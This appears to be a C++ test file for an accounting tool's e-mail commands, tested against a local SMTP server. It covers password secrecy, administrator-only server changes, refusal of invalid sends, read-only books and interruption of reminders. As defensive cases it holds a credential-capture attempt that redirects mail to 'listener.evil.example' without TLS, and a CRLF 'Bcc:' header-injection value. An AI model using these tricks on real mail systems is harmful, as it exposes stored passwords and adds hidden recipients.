// The tool's e-mail against a real SMTP server on a loopback port: the
// settings kept with the password read from standard input, an invoice sent
// with its PDF, a wrong password refused with exit status 1, and the
// password printed nowhere; where the password goes changed only by an
// administrator, and forgotten when it changes; nothing sent from books that
// cannot record it, nor for a draft; Ctrl+C during reminders.
#include <fcntl.h>
#include <signal.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>

#include "tests/support/cli_support.hpp"
#include "tests/support/smtp_fixture.hpp"

// Runs the tool's mail commands as child processes against SMTP servers started by the test, and
// compares what the tool reports with what the server received and what the books recorded. The
// fixture prepares a server and an issued invoice; a test then stores mail settings that point to
// a server, since sending depends on them, and sends or tries to. Most commands run to their end
// through the helpers of the fixture, while Started keeps a process in the background so that it
// can be interrupted. Results are checked on three sides: exit status and messages, the server's
// list of mails, and the activity log read from the database file.
extern char** environ;

using namespace tamsadle::test;

namespace {

// For pasting a path into a shell command, so that spaces in it do no harm. The path itself must
// hold no single quote.
std::string quoted(const fs::path& p) { return "'" + p.string() + "'"; }

// The tool started without waiting for its end, its output kept in files.
class Started {
public:
    // Spawns the tool directly and not through a shell, so pid_ is the tool itself, a signal
    // reaches it, and the arguments need no quoting. The caller's env entries replace inherited
    // ones of the same name. Throws if the process cannot be created.
    Started(const std::vector<std::string>& args, const std::map<std::string, std::string>& env, const fs::path& folder)
        : out_(folder / "started.out"), err_(folder / "started.err") {
        std::vector<std::string> entries;
        for (char** e = environ; *e != nullptr; ++e) {
            const std::string entry(*e);
            // An inherited variable that the caller overrides is left out. If it stayed, the name
            // would be in the list twice, and which value the child sees would depend on how it
            // searches.
            if (!env.contains(entry.substr(0, entry.find('=')))) entries.push_back(entry);
        }
        for (const auto& [key, value] : env) entries.push_back(key + "=" + value);
        // These pointers lead into the strings of entries, which must not be changed from here
        // until the spawn. The list has to end with a null pointer, as does argv below.
        std::vector<char*> envp;
        for (auto& e : entries) envp.push_back(e.data());
        envp.push_back(nullptr);
        std::vector<std::string> all{TAMSADLE_CLI};
        all.insert(all.end(), args.begin(), args.end());
        std::vector<char*> argv;
        for (auto& a : all) argv.push_back(a.data());
        argv.push_back(nullptr);
        posix_spawn_file_actions_t actions;
        posix_spawn_file_actions_init(&actions);
        // With /dev/null as standard input the tool cannot sit waiting for someone to type; it
        // reads end of file at once.
        posix_spawn_file_actions_addopen(&actions, 0, "/dev/null", O_RDONLY, 0);
        // Output goes to files rather than pipes, so the tool cannot block on a full pipe that
        // nobody is reading while the test waits.
        posix_spawn_file_actions_addopen(&actions, 1, out_.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        posix_spawn_file_actions_addopen(&actions, 2, err_.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        // The result is an error number, not -1 with errno, hence the comparison with 0. The
        // program is the full path in argv[0]; no search through PATH takes place.
        const int spawned = posix_spawn(&pid_, argv[0], &actions, nullptr, argv.data(), envp.data());
        posix_spawn_file_actions_destroy(&actions);
        if (spawned != 0) throw std::runtime_error("the tool could not start");
    }
    // Covers a test that ends before wait(), for instance on a failed ASSERT: the tool is killed
    // and collected so that it does not outlive the test. The check on pid_ matters, since kill
    // with 0 would hit the test's own process group.
    ~Started() {
        if (pid_ > 0) {
            ::kill(pid_, SIGKILL);
            ::waitpid(pid_, nullptr, 0);
        }
    }
    // To be called before wait(), which sets pid_ to 0; a signal sent to 0 goes to the whole
    // process group of the test.
    void signal(int sig) const { ::kill(pid_, sig); }
    // Its end, waited for at most `bound` (then it is killed).
    ProcessResult wait(std::chrono::seconds bound) {
        // The steady clock is not moved by changes to the system time, so the bound holds.
        const auto end = std::chrono::steady_clock::now() + bound;
        int status = 0;
        // With WNOHANG the call gives 0 while the tool is still running, and its process number
        // once it has ended and been collected. Asking every 20 ms keeps the measured time close
        // to the real end.
        while (::waitpid(pid_, &status, WNOHANG) == 0) {
            if (std::chrono::steady_clock::now() >= end) {
                ::kill(pid_, SIGKILL);
                ::waitpid(pid_, &status, 0);
                break;
            }
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
        }
        // The process has been collected and its number may be given to another one, so the
        // destructor must no longer send it a signal.
        pid_ = 0;
        ProcessResult r;
        // -1 stands for an end by a signal, including the kill above, and cannot be mistaken for
        // an exit status, which is never negative.
        r.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
        r.out = read_file(out_);
        r.err = read_file(err_);
        return r;
    }

private:
    // 0 means there is no process to signal or collect.
    pid_t pid_ = 0;
    fs::path out_, err_;
};

// Adds to the books fixture a mail server, a customer with an e-mail address and one issued
// invoice, INV-0001, so a test can start with its mail settings.
class CliEmail : public CliBooksTest {
protected:
    // An ASSERT that fails in here also keeps the test body from running. The invoice of 10 March
    // on Net 30 falls due on 9 April 2025, which makes it overdue in the reminder test.
    void SetUp() override {
        CliBooksTest::SetUp();
        server = std::make_unique<SmtpServer>(tmp / "smtp");
        ASSERT_EQ(run("customers add C001 --name 'Acme Ltd' --email jo@acme.example --terms 'Net 30'").status, 0);
        write_file(tmp / "inv.json",
                   R"({"party": "C001", "date": "2025-03-10", "lines": [{"description": "Survey", "unit_price": 1200, "account": "1030"}]})");
        ASSERT_EQ(run("doc invoice create --json '" + (tmp / "inv.json").string() + "'").status, 0);
        ASSERT_EQ(run("doc invoice issue DRAFT-1").status, 0);
    }
    // Runs the tool with SSL_CERT_FILE naming the test server's own authority, so its certificate
    // can be checked rather than the check being turned off. Commands that do not talk to the
    // server can use run().
    ProcessResult mail(const std::string& args) {
        return run_process(std::string(TAMSADLE_CLI) + " --db '" + books().string() + "' " + args,
                           {{"XDG_DATA_HOME", (tmp / "xdg").string()}, {"SSL_CERT_FILE", server->ca_file().string()}});
    }
    // As a user of books with users.
    ProcessResult mail_as(const std::string& user, const std::string& password, const std::string& args) {
        // The password travels in the environment and does not appear among the arguments. The
        // user name is not quoted, so it has to be a single plain word.
        return run_process(std::string(TAMSADLE_CLI) + " --db '" + books().string() + "' --user " + user + " " + args,
                           {{"XDG_DATA_HOME", (tmp / "xdg").string()},
                            {"SSL_CERT_FILE", server->ca_file().string()},
                            {"TAMSADLE_PASSWORD", password}});
    }
    // Writes the line to a new file and returns the shell redirection that feeds it to the tool,
    // to be put at the end of a command. The counter gives each call its own file, so an earlier
    // input is not overwritten.
    std::string stdin_of(const std::string& line) {
        const fs::path file = tmp / ("stdin-" + std::to_string(++inputs));
        write_file(file, line + "\n");
        return " < " + quoted(file);
    }
    // Leaves out the TLS and certificate options, so the command asks for the defaults, with both
    // in force. Tests append flags to change just one thing against this base.
    std::string settings_args(long port, const std::string& from_name = "Harbour Accounts") const {
        return "email set --server localhost --port " + std::to_string(port) +
               " --username mailer --from-email accounts@harbour.example --from-name '" + from_name + "'";
    }
    // Stores the settings for the fixture's server with the given password. Nothing is tried
    // against the server here, so a wrong password is also stored with status 0.
    ProcessResult set(const std::string& password) {
        return mail(settings_args(server->port()) + " --password-stdin" + stdin_of(password));
    }
    // The activity of an invoice, newest first: type and description.
    std::vector<std::pair<std::string, std::string>> activity(const std::string& number) {
        // Reads the log from the database file itself, read-only, so the check does not depend on
        // any command of the tool. An unknown invoice number gives an empty list, not an error.
        SQLite::Database db(books().string(), SQLite::OPEN_READONLY);
        SQLite::Statement q(db,
                            "SELECT activity_type, activity_description FROM document_activity_log WHERE document_type = "
                            "'invoice' AND document_id = (SELECT id FROM sales_invoices WHERE invoice_number = ?) "
                            "ORDER BY id DESC");
        // Parameters are counted from 1, the result columns below from 0.
        q.bind(1, number);
        std::vector<std::pair<std::string, std::string>> out;
        while (q.executeStep()) out.emplace_back(q.getColumn(0).getString(), q.getColumn(1).getString());
        return out;
    }
    std::unique_ptr<SmtpServer> server;
    // Number of input files written so far; stdin_of uses it to name the next one.
    int inputs = 0;
};

TEST_F(CliEmail, AnInvoiceGoesWithItsPdfAndAWrongPasswordIsRefused) {
    auto r = set(SmtpServer::PASSWORD);
    ASSERT_EQ(r.status, 0) << r.err;
    r = mail("--format json email settings");
    EXPECT_EQ(json_of(r)["password_kept"], true);
    // The settings may say that a password is kept, but its text must not appear.
    EXPECT_EQ(r.out.find(SmtpServer::PASSWORD), std::string::npos);

    r = mail("--format json email send-document invoice INV-0001");
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(json_of(r)["subject"], "Invoice INV-0001 from My Company");
    const auto received = server->received();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_NE(received[0].find("Content-Type: application/pdf; name=\"INV-0001.pdf\""), std::string::npos);
    EXPECT_NE(received[0].find("JVBERi0"), std::string::npos);  // "%PDF-" in base64
    // A successful sending also moves the invoice on, from Issued to Sent.
    EXPECT_EQ(json_of(run("--format json doc invoice show INV-0001"))["status"], "Sent");

    // Storing the wrong password succeeds; the refusal comes when the server is asked to accept it
    // on the next sending.
    ASSERT_EQ(set("wrong-password-1").status, 0);
    r = mail("email send-document invoice INV-0001");
    EXPECT_EQ(r.status, 1);
    EXPECT_NE(r.err.find("The mail server refused the username or the password."), std::string::npos) << r.err;
    // Both passwords are looked for: the wrong one just used and the right one it replaced.
    for (const auto* secret : {SmtpServer::PASSWORD, "wrong-password-1"}) {
        EXPECT_EQ(r.out.find(secret), std::string::npos);
        EXPECT_EQ(r.err.find(secret), std::string::npos);
    }
    // Still the one mail from before, so the refused attempt delivered nothing.
    EXPECT_EQ(server->received().size(), 1u);
}

TEST_F(CliEmail, OnlyAnAdministratorChangesWhereThePasswordGoesAndAChangeForgetsIt) {
    ASSERT_EQ(set(SmtpServer::PASSWORD).status, 0);
    // The first user can be added without signing in. From then on the books have users, so ann
    // signs in to add sam, and the later commands name a user as well.
    ASSERT_EQ(run("users add ann --role Administrator" + stdin_of("ann password 1")).status, 0);
    ASSERT_EQ(mail_as("ann", "ann password 1", "users add sam --role Standard" + stdin_of("sam password 1")).status, 0);

    // The attack: a standard user sends the kept password to a listener of their own, in clear.
    auto r = mail_as("sam", "sam password 1",
                     "email set --server listener.evil.example --port 2525 --no-tls --from-email accounts@harbour.example");
    EXPECT_EQ(r.status, 1);
    EXPECT_NE(r.err.find("Only an administrator may change the mail server, its port, TLS or the certificate check "
                         "(the server, the port and TLS would change); sam is signed in as Standard."),
              std::string::npos)
        << r.err;
    // Reading the settings back shows that the refused command changed nothing: the server and TLS
    // are as they were.
    r = mail_as("sam", "sam password 1", "--format json email settings");
    EXPECT_EQ(json_of(r)["server"], "localhost");
    EXPECT_EQ(json_of(r)["use_tls"], true);
    // What is theirs to change, they still may; the password stays.
    r = mail_as("sam", "sam password 1", "--format json " + settings_args(server->port(), "Harbour Sales"));
    // Server, port, TLS and certificate check are the same as stored; just the sender's name
    // differs. No administrator is needed for that, and the password stays although it was not
    // typed again.
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_FALSE(json_of(r).contains("notice"));
    EXPECT_EQ(json_of(mail_as("sam", "sam password 1", "--format json email settings"))["password_kept"], true);

    // An administrator's change forgets the password and says so.
    r = mail_as("ann", "ann password 1", "--format json " + settings_args(server->port()) + " --skip-ssl-verify");
    // The server and the port stay the same. Switching off the certificate check is enough by
    // itself to drop the password, because it could then reach a server that has not proved who it
    // is.
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(json_of(r)["notice"],
              "The stored password was forgotten because the certificate check changed: type the password again "
              "before sending.");
    EXPECT_EQ(json_of(mail_as("ann", "ann password 1", "--format json email settings"))["password_kept"], false);
    // Typed again with the change, it is kept; changed back without it, it is forgotten again.
    r = mail_as("ann", "ann password 1",
                "--format json " + settings_args(server->port()) + " --skip-ssl-verify --password-stdin" +
                    stdin_of(SmtpServer::PASSWORD));
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_FALSE(json_of(r).contains("notice"));
    EXPECT_EQ(json_of(mail_as("ann", "ann password 1", "--format json email settings"))["password_kept"], true);
    // Leaving out --skip-ssl-verify switches the check back on. That is the stricter setting, yet
    // it counts as a change like the other direction and the password is dropped again.
    r = mail_as("ann", "ann password 1", settings_args(server->port()));
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_NE(r.out.find("The stored password was forgotten because the certificate check changed"), std::string::npos)
        << r.out;
    EXPECT_EQ(json_of(mail_as("ann", "ann password 1", "--format json email settings"))["password_kept"], false);
    for (const auto* secret : {SmtpServer::PASSWORD}) {
        EXPECT_EQ(r.out.find(secret), std::string::npos);
        EXPECT_EQ(r.err.find(secret), std::string::npos);
    }
    // Changing settings, allowed or refused, must not send a mail by itself.
    EXPECT_TRUE(server->received().empty());
}

TEST_F(CliEmail, WhatCannotBeSentIsRefusedBeforeTheServerHearsOfIt) {
    ASSERT_EQ(set(SmtpServer::PASSWORD).status, 0);
    write_file(tmp / "draft.json",
               R"({"party": "C001", "date": "2025-03-11", "lines": [{"description": "Work", "unit_price": 100, "account": "1030"}]})");
    const auto created = run("--format json doc invoice create --json " + quoted(tmp / "draft.json"));
    ASSERT_EQ(created.status, 0) << created.err;
    // The number is taken from the answer, since the messages expected below must quote it
    // exactly.
    const std::string draft = json_of(created)["number"];
    struct Case {
        std::string args;
        std::string message;
    };
    // Each entry pairs a command with the message it must give. Two addresses joined by a comma
    // are refused as not being one address. In the sender's name, the shell expands printf into a
    // real line break followed by "Bcc:", which would add a recipient to the mail's headers if it
    // were let through.
    const std::vector<Case> cases{
        {"email send-document invoice " + draft, "Invoice " + draft + " is a draft (status Draft): issue it before e-mailing it."},
        {"email test --to 'not an address'", "--to \"not an address\" is not an e-mail address (name@example.com)"},
        {"email send-document invoice INV-0001 --to 'jo@acme.example,x@y.example'",
         "--to \"jo@acme.example,x@y.example\" is not an e-mail address (name@example.com)"},
        {"email set --server localhost --port " + std::to_string(server->port()) +
             " --from-email accounts@harbour.example --from-name \"$(printf 'Evil\\r\\nBcc: x@y.example')\"",
         "The sender's name may not hold a line break or another control character."},
        {"email set --server localhost --port " + std::to_string(server->port()) + " --from-email 'accounts harbour'",
         "The sender's address \"accounts harbour\" is not an e-mail address (name@example.com)."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.args);
        const auto r = mail(c.args);
        EXPECT_EQ(r.status, 1);
        EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
    }
    EXPECT_TRUE(server->received().empty());
    // The log gets a "sending" entry when an e-mail is about to go. Its absence for both invoices
    // shows that the refusals came before that step.
    for (const auto& number : {draft, std::string("INV-0001")}) {
        for (const auto& [type, description] : activity(number)) EXPECT_NE(type, "sending") << description;
    }
    // The two refused changes to the settings left the name stored at the start of the test.
    EXPECT_EQ(json_of(mail("--format json email settings"))["from_name"], "Harbour Accounts");
}

// Books the user may read but not write (as root, the tool runs as "nobody"
// on a copy of itself): the e-mail is refused before it goes, since its
// sending could not be recorded.
TEST_F(CliEmail, BooksThatCanOnlyBeReadSendNothing) {
    // No password: "nobody" could not open a sealed one, and the refusal comes first anyway.
    ASSERT_EQ(mail("email set --server localhost --port " + std::to_string(server->port()) +
                   " --from-email accounts@harbour.example")
                  .status,
              0);
    // Two ways to the same state. For an ordinary user, taking away write permission is enough, on
    // the folder too, because SQLite needs to create its journal beside the books. Root is not
    // held back by permission bits, so there the tool runs under another user.
    std::string as_reader = std::string(TAMSADLE_CLI);
    if (geteuid() == 0) {
        const fs::path tool = tmp / "tamsadle-cli";
        // A copy in the test's folder, because the other user may have no access to the folder the
        // tool was built in.
        fs::copy_file(TAMSADLE_CLI, tool);
        // The PDF renderer goes beside the copy, where the tool looks first
        // (a sanitizer build's loader does not follow the tool's run path).
        const fs::path renderer = fs::path(TAMSADLE_CLI).parent_path() / "libtamsadle_pdf.so";
        if (fs::exists(renderer)) fs::copy_file(renderer, tmp / "libtamsadle_pdf.so");
        // 0755 lets the other user enter the folder and run the tool but not write, while the
        // folder still belongs to root.
        for (const fs::path& p : {tmp.path(), tool}) ::chmod(p.c_str(), 0755);
        ::chmod(books().c_str(), 0644);
        // The supplementary groups are dropped as well; otherwise one of root's groups could still
        // give write access.
        as_reader = "setpriv --reuid=65534 --regid=65534 --clear-groups " + quoted(tool);
    } else {
        ::chmod(books().c_str(), 0444);
        ::chmod(tmp.path().c_str(), 0555);
    }
    // Taken after the settings are stored and just before the run, so any difference at the end
    // comes from the refused sending.
    const std::string before = read_file(books());
    // HOME and the data folder are given explicitly, the latter apart from the one used by the
    // other commands.
    const auto r = run_process(as_reader + " --db " + quoted(books()) + " email send-document invoice INV-0001",
                               {{"HOME", tmp.path().string()},
                                {"XDG_DATA_HOME", (tmp / "xdg-reader").string()},
                                {"SSL_CERT_FILE", server->ca_file().string()}});
    // Write permission on the folder comes back before the checks, since without it the files in
    // it could not be deleted when the test cleans up.
    if (geteuid() != 0) ::chmod(tmp.path().c_str(), 0755);
    EXPECT_EQ(r.status, 1);
    EXPECT_NE(r.err.find("The e-mail was not sent: the books at " + books().string() +
                         " can only be read (the file or its folder cannot be written to), so its sending could not "
                         "be recorded."),
              std::string::npos)
        << r.err;
    EXPECT_EQ(r.err.find("nothing was changed"), std::string::npos);
    EXPECT_TRUE(server->received().empty());
    // Compared with == inside EXPECT_TRUE, so a failure does not print two whole database files.
    EXPECT_TRUE(read_file(books()) == before);
}

TEST_F(CliEmail, CtrlCLetsTheReminderUnderWayEndAndSendsNoOther) {
    // A second server that takes in the whole mail and then never confirms it. This holds the tool
    // in the middle of a sending for as long as its time limit allows.
    SmtpServer silent(tmp / "silent", SmtpServer::Answer::never_after_data);
    // A second overdue customer is needed to show that the reminder after the interrupted one is
    // not sent. The invoice of 1 May is due on 31 May, well before the reminder date of 31
    // December.
    ASSERT_EQ(run("customers add C002 --name 'Bolt & Nut' --email ap@bolt.example --terms 'Net 30'").status, 0);
    write_file(tmp / "inv2.json",
               R"({"party": "C002", "date": "2025-05-01", "lines": [{"description": "Bolts", "unit_price": 90, "account": "1030"}]})");
    ASSERT_EQ(run("doc invoice create --json " + quoted(tmp / "inv2.json")).status, 0);
    ASSERT_EQ(run("doc invoice issue DRAFT-2").status, 0);
    // Points the settings at the silent server; set() would use the fixture's own one.
    ASSERT_EQ(mail(settings_args(silent.port()) + " --password-stdin" + stdin_of(SmtpServer::PASSWORD)).status, 0);

    // Seconds allowed for one sending. The error text expected below says "3 seconds", so both
    // have to change together.
    constexpr int LIMIT = 3;
    Started tool({"--db", books().string(), "--format", "json", "email", "send-reminders", "--as-of", "2025-12-31",
                  "--time-limit", std::to_string(LIMIT)},
                 {{"XDG_DATA_HOME", (tmp / "xdg").string()}, {"SSL_CERT_FILE", silent.ca_file().string()}}, tmp.path());
    // Waits until the server holds the first mail, so that the signal surely arrives during a
    // sending. A fixed pause could be too short on a slow machine and interrupt the tool before it
    // had begun.
    ASSERT_TRUE(silent.wait_until_held(1, std::chrono::seconds(60)));
    tool.signal(SIGINT);
    const auto interrupted = std::chrono::steady_clock::now();
    // The 60 seconds just keep a hanging tool from blocking the test; the real bound is the next
    // check.
    const auto r = tool.wait(std::chrono::seconds(60));
    // 3000 + 2000 = 5000 ms: the sending under way may use up its limit, with 2 seconds for
    // winding up. Starting the second reminder would add another 3 seconds and go past this.
    EXPECT_LE(std::chrono::steady_clock::now() - interrupted, std::chrono::milliseconds(LIMIT * 1000 + 2000));
    EXPECT_EQ(r.status, 1) << r.err;
    EXPECT_NE(r.err.find("stopped by Ctrl+C: 0 of 2 reminders sent; the others were not sent"), std::string::npos) << r.err;
    // Although interrupted and ending with status 1, the tool must still print complete JSON with
    // a row for each reminder, including the one never tried.
    const auto rows = json_of(r);
    ASSERT_EQ(rows.size(), 2u) << r.out;
    EXPECT_EQ(rows[0]["to"], "jo@acme.example");
    // Counted as not sent because no confirmation came, while the error admits that it may have
    // arrived. Someone reading it then knows to ask before sending it again.
    EXPECT_EQ(rows[0]["sent"], false);
    EXPECT_NE(rows[0]["error"].get<std::string>().find("received the whole e-mail but did not confirm it within 3 "
                                                       "seconds: it may have been delivered"),
              std::string::npos)
        << rows[0];
    EXPECT_EQ(rows[1]["to"], "ap@bolt.example");
    EXPECT_EQ(rows[1]["error"], "Sending was stopped before this e-mail.");
    // One mail reached the server in total, so the second reminder was stopped before any of it
    // was handed over.
    EXPECT_EQ(silent.held(), 1);

    // Newest first: the failure comes on top of the "sending" entry written before the mail went
    // out. At least two entries are required, so that both positions can be read.
    const auto first = activity("INV-0001");
    ASSERT_GE(first.size(), 2u);
    EXPECT_EQ(first[0].first, "send failed");
    EXPECT_EQ(first[1].first, "sending");
    // The reminder that was never tried is recorded too, with the address and the reason, so the
    // books explain why this customer got nothing.
    const auto second = activity("INV-0002");
    ASSERT_FALSE(second.empty());
    EXPECT_EQ(second[0], std::make_pair(std::string("send failed"),
                                        std::string("Not e-mailed to ap@bolt.example: Sending was stopped before this e-mail.")));
}

}  // namespace
